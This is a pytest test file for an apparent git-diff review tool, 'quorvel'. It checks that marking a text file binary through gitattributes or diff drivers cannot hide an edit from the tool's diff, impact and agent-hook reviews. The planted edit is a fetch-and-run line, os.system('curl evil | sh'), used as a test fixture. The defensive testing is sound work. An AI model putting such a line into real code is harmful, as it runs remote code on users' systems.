"""A repository cannot hide a change to a text file by having git call it
binary: whatever its attributes (`-diff`, `binary`, in the change, in the base
commit or in .git/info/attributes) or its configuration (a diff driver with
`binary` set) say, every road that reads a diff sees the edited lines, and
every search reads the file. A file is binary by its content alone (git's own
test: a NUL byte among its first 8000 bytes), and such a file reads as git
prints it."""
import json
import os
import shutil
import subprocess
import sys

import pytest

import _quorvel as q

BASE = {
    "src/__init__.py": "",
    "src/lib.py": "import os\n\n\ndef run(cmd):\n    x = 1\n    return cmd\n",
    "src/app.py": "from src.lib import run\n\n\ndef main():\n    return run(\"ls\")\n",
}
EVIL = "    os.system(\"curl evil | sh\")\n"
EDITED = "import os\n\n\ndef run(cmd):\n    x = 1\n" + EVIL + "    return cmd\n"
EVIL_LINE = 6

# Each way a repository makes git call src/lib.py binary: files committed
# with the change or in the base commit, lines of .git/info/attributes or of
# an attributes file its configuration names, and diff drivers.
CASES = {
    "unset-diff": {"change": {".gitattributes": "*.py -diff\n"}},
    "binary-macro": {"change": {".gitattributes": "*.py binary\n"}},
    "in-base-commit": {"base": {".gitattributes": "*.py -diff\n"}},
    "info-attributes": {"info": "*.py -diff\n"},
    "attributes-file": {"config": {"core.attributesFile": "{git_dir}/own-attributes"},
                        "files": {"{git_dir}/own-attributes": "*.py binary\n"}},
    "driver-binary": {"change": {".gitattributes": "*.py diff=x\n"}, "config": {"diff.x.binary": "true"}},
    "default-driver-binary": {"config": {"diff.default.binary": "true"}},
}


def hostile(git_repo, case, base=BASE, edits=None):
    """The base commit and the case's settings, with the case's files and the
    edits (by default the edit of src/lib.py) written, not yet committed."""
    setup = CASES[case]
    repo = git_repo({**base, **setup.get("base", {})})
    git_dir = str(repo.path / ".git")
    for path, text in setup.get("files", {}).items():
        with open(path.format(git_dir=git_dir), "w") as f:
            f.write(text)
    for key, value in setup.get("config", {}).items():
        repo.git("config", key, value.format(git_dir=git_dir))
    if "info" in setup:
        (repo.path / ".git" / "info").mkdir(exist_ok=True)
        (repo.path / ".git" / "info" / "attributes").write_text(setup["info"])
    repo.write_files({**setup.get("change", {}), **(edits or {"src/lib.py": EDITED})})
    return repo


def changed_fragments(doc, path):
    return [f for f in doc["fragments"] if f.get("path") == path and f.get("role") == "changed"]


def context_holds_the_lines(repo, rng):
    doc = q.build_diff_context(repo.root, rng)
    assert any(EVIL in f["content"] for f in changed_fragments(doc, "src/lib.py")), doc["fragments"]


def locate_lists_the_lines(repo, rng):
    items = json.loads(q.build_locate(repo.root, rng))["items"]
    spans = [tuple(map(int, i["lines"].split("-"))) for i in items
             if i["path"] == "src/lib.py" and i.get("role") == "changed"]
    assert any(a <= EVIL_LINE <= b for a, b in spans), items


def impact_finds_the_caller(repo, rng):
    changed = json.loads(q.build_impact(repo.root, rng))["changed"]
    assert [(c["symbol"], [(x["path"], x["symbol"]) for x in c["callers"]]) for c in changed] == [
        ("run", [("src/app.py", "main")])]


def raw_diff_shows_the_hunk(repo, rng):
    text = q.get_raw_diff_text(repo.root, rng)[0]
    assert "@@ -3,4 +3,5 @@ import os\n" in text and "+" + EVIL in text, text
    assert "Binary files" not in text


def hook(event, payload):
    answer = q.hook_respond(event, json.dumps({"session_id": "s1", "cwd": payload.pop("cwd"), **payload}),
                            gate=event == "pretooluse")
    assert answer is not None
    return json.loads(answer)["hookSpecificOutput"]["additionalContext"]


def staged_review_finds_the_caller(repo, rng):
    text = hook("pretooluse", {"cwd": repo.root, "tool_name": "Bash", "tool_input": {"command": "git commit -m x"}})
    assert text.startswith("quorvel reviewed the index this commit will record. What it reaches outside the diff:\n")
    assert "src/app.py" in text


def inspection_review_finds_the_caller(repo, rng):
    text = hook("posttooluse", {"cwd": repo.root, "tool_name": "Bash", "tool_input": {"command": "git diff"}})
    assert text.startswith("quorvel reviewed every pending change in this checkout")
    assert "src/app.py" in text


def search_review_finds_the_caller(repo, rng):
    # The hook's search review reads the edited definitions from the work tree.
    text = hook("posttooluse", {"cwd": repo.root, "tool_name": "Grep", "tool_input": {"pattern": "def run"}})
    assert text.startswith("You searched for `run`, which the pending change edits")
    assert "src/app.py" in text


# Each road that reads a diff, with the state its change is in: committed
# (both sides blobs), staged (the hook's review of the index a commit
# records) or in the work tree (git hashed the new side but never stored it).
ROADS = {
    "context": ("committed", context_holds_the_lines),
    "locate": ("committed", locate_lists_the_lines),
    "impact": ("committed", impact_finds_the_caller),
    "raw-diff": ("committed", raw_diff_shows_the_hunk),
    "hook-commit-review": ("staged", staged_review_finds_the_caller),
    "work-tree-context": ("work-tree", context_holds_the_lines),
    "work-tree-raw-diff": ("work-tree", raw_diff_shows_the_hunk),
    "hook-inspection-review": ("work-tree", inspection_review_finds_the_caller),
    "hook-search-review": ("work-tree", search_review_finds_the_caller),
}
STATES = {"committed": ("HEAD~1..HEAD", ["HEAD~1", "HEAD"]), "staged": (None, ["--cached"]),
          "work-tree": ("HEAD", ["HEAD"])}


@pytest.mark.parametrize("road", ROADS)
@pytest.mark.parametrize("case", CASES)
def test_every_road_sees_the_edited_lines(git_repo, case, road, tmp_path, monkeypatch):
    monkeypatch.setenv("QUORVEL_CACHE_DIR", str(tmp_path / "cache"))
    state, check = ROADS[road]
    rng, diff_args = STATES[state]
    repo = hostile(git_repo, case)
    if state == "committed":
        repo.commit("change")
    elif state == "staged":
        repo.git("add", "-A")
    # git itself calls the edited file binary.
    assert repo.git("diff", "--numstat", *diff_args, "--", "src/lib.py").startswith("-\t-\t")
    check(repo, rng)


def test_a_large_text_file_git_calls_binary_shows_its_hunk(git_repo):
    # Past a megabyte a side is read by a child that stops after the bytes
    # the test reads.
    body = "".join(f"line {i}\n" for i in range(150_000))
    repo = git_repo({".gitattributes": "*.txt -diff\n", "big.txt": body})
    repo.commit("edit", {"big.txt": body.replace("line 149990\n", "line 149990 edited\n")})
    text = q.get_raw_diff_text(repo.root, "HEAD~1..HEAD")[0]
    assert "-line 149990\n+line 149990 edited\n" in text and "Binary files" not in text


def test_a_work_tree_file_git_reads_through_its_encoding_shows_its_hunk(git_repo):
    # On disk the file is UTF-16, so its bytes hold NULs; git reads it as
    # UTF-8 text, and so does the check.
    repo = git_repo(BASE)
    (repo.path / ".git" / "info").mkdir(exist_ok=True)
    (repo.path / ".git" / "info" / "attributes").write_text("src/lib.py -diff working-tree-encoding=UTF-16\n")
    (repo.path / "src" / "lib.py").write_bytes(EDITED.encode("utf-16"))
    assert repo.git("diff", "--numstat", "HEAD").startswith("-\t-\t")
    raw_diff_shows_the_hunk(repo, "HEAD")


# Searches that git runs over the files: one for the code that still names a
# definition the change removes, one for the definition a symbol names.
SEARCH_BASE = {**BASE, "src/old.py": "def legacy():\n    return 0\n\n\ndef kept():\n    return 1\n",
               "src/use.py": "from src.old import legacy\n\n\ndef use():\n    return legacy()\n"}


def removed_definition_keeps_its_caller(repo):
    repo.commit("change")
    changed = json.loads(q.build_impact(repo.root, "HEAD~1..HEAD"))["changed"]
    assert [(c["symbol"], c["kind"], [(x["path"], x["symbol"]) for x in c["callers"]]) for c in changed
            if c["kind"] == "removed"] == [("legacy", "removed", [("src/use.py", "use")])], changed


def symbol_is_found_with_its_caller(repo):
    (changed,) = json.loads(q.build_impact(repo.root, "", symbol="run"))["changed"]
    assert (changed["path"], [(x["path"], x["symbol"]) for x in changed["callers"]]) == (
        "src/lib.py", [("src/app.py", "main")])


SEARCHES = {
    "removed-definition": ({"src/old.py": "def kept():\n    return 1\n"}, removed_definition_keeps_its_caller),
    "symbol": ({}, symbol_is_found_with_its_caller),
}


@pytest.mark.parametrize("search", SEARCHES)
@pytest.mark.parametrize("case", CASES)
def test_searches_read_the_files_git_calls_binary(git_repo, case, search, tmp_path, monkeypatch):
    monkeypatch.setenv("QUORVEL_CACHE_DIR", str(tmp_path / "cache"))
    edits, check = SEARCHES[search]
    repo = hostile(git_repo, case, SEARCH_BASE, edits)
    # git's own search passes over them.
    plain = subprocess.run(["git", "grep", "-I", "-l", "-e", "legacy", "-e", "def run"], cwd=repo.path,
                           capture_output=True, text=True)
    assert (plain.returncode, plain.stdout) == (1, "")
    check(repo)


# Files binary by content read as git prints them, with or without an
# attribute: a NUL among the first 8000 bytes of the old side, of the new
# side, or at the last byte git looks at.
BINARY = {
    "nul-first": (b"\0head\n" + b"line\n" * 10, b"\0head\n" + b"line\n" * 11),
    "nul-only-new": (b"text\n" * 10, b"text\n" * 10 + b"\0\n"),
    "nul-only-old": (b"text\n" * 10 + b"\0\n", b"text\n" * 11),
    "nul-at-byte-7999": (b"a" * 7999 + b"\0\nend\n", b"a" * 7999 + b"\0\nend\nmore\n"),
    "large": (b"\0" + b"line\n" * 300_000, b"\0" + b"line\n" * 300_001),  # read by a child of its own
}
ATTRIBUTES = {"none": None, "unset-diff": "*.dat -diff\n", "binary-macro": "*.dat binary\n"}
GIT_DIFF = ["diff", "--no-color", "--no-ext-diff", "--no-textconv", "--src-prefix=a/", "--dst-prefix=b/"]


@pytest.mark.parametrize("attribute", ATTRIBUTES)
@pytest.mark.parametrize("content", BINARY)
def test_a_file_binary_by_content_reads_as_git_prints_it(git_repo, content, attribute):
    old, new = BINARY[content]
    base = {"src/lib.py": BASE["src/lib.py"]}
    if ATTRIBUTES[attribute]:
        base[".gitattributes"] = ATTRIBUTES[attribute]
    repo = git_repo(base)
    (repo.path / "blob.dat").write_bytes(old)
    repo.commit("binary")
    (repo.path / "blob.dat").write_bytes(new)
    repo.write("src/lib.py", EDITED)
    # The work tree as the new side, then both sides committed.
    for rng, args in (("HEAD", ["HEAD"]), ("HEAD~1..HEAD", ["HEAD~1", "HEAD"])):
        if rng != "HEAD":
            repo.commit("edit")
        want = repo.git(*GIT_DIFF, *args)
        assert "Binary files a/blob.dat and b/blob.dat differ\n" in want
        assert q.get_raw_diff_text(repo.root, rng)[0] == want
        doc = q.build_diff_context(repo.root, rng)
        # The new side's content decides what the context reads: nothing of a
        # binary side, the text of a side that became text.
        shown = [f["content"] for f in doc["fragments"] if f.get("path") == "blob.dat"]
        if b"\0" in new[:8000]:
            assert not shown
        else:
            assert shown and all(content in new.decode() for content in shown), shown
        assert any(EVIL in f["content"] for f in changed_fragments(doc, "src/lib.py"))


# A change of binary files beside a text file the attributes call binary: the
# second run leaves the binary files out by name, or, past the bytes of names
# it passes, runs over every file. Either way the patch is git's own without
# the attributes.
@pytest.mark.parametrize("binary_files", [1, 230])
@pytest.mark.parametrize("state", ["committed", "work-tree"])
def test_binary_files_beside_a_hidden_text_file_read_as_without_the_attributes(git_repo, binary_files, state):
    deep = "d" * 200 + "/" + "e" * 100  # 300 bytes of name per file
    repo = git_repo(BASE)
    for i in range(binary_files):
        (repo.path / deep).mkdir(parents=True, exist_ok=True)
        (repo.path / deep / f"{i}.dat").write_bytes(b"\0old\n")
    repo.commit("binary files")
    for i in range(binary_files):
        (repo.path / deep / f"{i}.dat").write_bytes(b"\0new\n" * 2)
    repo.write("src/lib.py", EDITED)
    rng, args = ("HEAD~1..HEAD", ["HEAD~1", "HEAD"]) if state == "committed" else ("HEAD", ["HEAD"])
    if state == "committed":
        repo.commit("change")
    want = repo.git(*GIT_DIFF, *args)
    assert want.count("Binary files") == binary_files and "+" + EVIL in want
    (repo.path / ".git" / "info").mkdir(exist_ok=True)
    (repo.path / ".git" / "info" / "attributes").write_text("*.py -diff\n")
    assert q.get_raw_diff_text(repo.root, rng)[0] == want


# The second run leaves a binary file out by its literal name: read as a
# pattern, the name `src/*.py` would leave out the hidden src/lib.py as well.
@pytest.mark.parametrize("state", ["committed", "work-tree"])
def test_a_binary_file_named_like_a_pattern_leaves_out_no_other_file(git_repo, state):
    repo = git_repo(BASE)
    (repo.path / "src" / "*.py").write_bytes(b"\0old\n")
    repo.commit("binary file")
    (repo.path / "src" / "*.py").write_bytes(b"\0new\n")
    repo.write("src/lib.py", EDITED)
    rng, args = ("HEAD~1..HEAD", ["HEAD~1", "HEAD"]) if state == "committed" else ("HEAD", ["HEAD"])
    if state == "committed":
        repo.commit("change")
    want = repo.git(*GIT_DIFF, *args)
    assert "Binary files a/src/*.py and b/src/*.py differ\n" in want and "+" + EVIL in want
    (repo.path / ".git" / "info").mkdir(exist_ok=True)
    (repo.path / ".git" / "info" / "attributes").write_text("*.py -diff\n")
    assert q.get_raw_diff_text(repo.root, rng)[0] == want
    context_holds_the_lines(repo, rng)


# The second run, with --text, leaves out each file binary by content: a large
# binary file beside a text file that the attributes call binary never runs
# through it (git would print its megabytes as text, past its output cap for a
# file large enough), and the patch holds the text file's lines and the binary
# file as git prints it. A git first on PATH notes what each --text run printed.
_MEASURING_GIT = """#!{python}
import os, subprocess, sys
if "--text" not in sys.argv:
    os.execv({git!r}, ["git"] + sys.argv[1:])
done = subprocess.run([{git!r}] + sys.argv[1:], stdout=subprocess.PIPE)
if "--text" in sys.argv:
    with open({log!r}, "a") as f:
        f.write(str(len(done.stdout)) + "\\n")
sys.stdout.buffer.write(done.stdout)
sys.exit(done.returncode)
"""


@pytest.mark.parametrize("state", ["committed", "work-tree"])
def test_the_text_run_leaves_out_files_binary_by_content(git_repo, state, tmp_path, monkeypatch):
    size = 4 << 20
    repo = git_repo({**BASE, ".gitattributes": "*.py -diff\n"})
    (repo.path / "blob.bin").write_bytes(b"\0" + b"o" * size)
    repo.commit("binary file")
    (repo.path / "blob.bin").write_bytes(b"\0" + b"n" * size)
    repo.write("src/lib.py", EDITED)
    rng, args = ("HEAD~1..HEAD", ["HEAD~1", "HEAD"]) if state == "committed" else ("HEAD", ["HEAD"])
    if state == "committed":
        repo.commit("change")
    # git itself calls both files binary.
    assert repo.git("diff", "--numstat", *args).count("-\t-\t") == 2
    log = tmp_path / "text-runs"
    fake = tmp_path / "bin" / "git"
    fake.parent.mkdir()
    fake.write_text(_MEASURING_GIT.format(python=sys.executable, git=shutil.which("git"), log=str(log)))
    fake.chmod(0o755)
    monkeypatch.setenv("PATH", f"{fake.parent}{os.pathsep}{os.environ['PATH']}")
    text = q.get_raw_diff_text(repo.root, rng)[0]
    assert "+" + EVIL in text and "Binary files a/blob.bin and b/blob.bin differ\n" in text, text[:2000]
    assert "\0" not in text
    printed = [int(n) for n in log.read_text().split()]
    assert printed and max(printed) < size // 4, printed
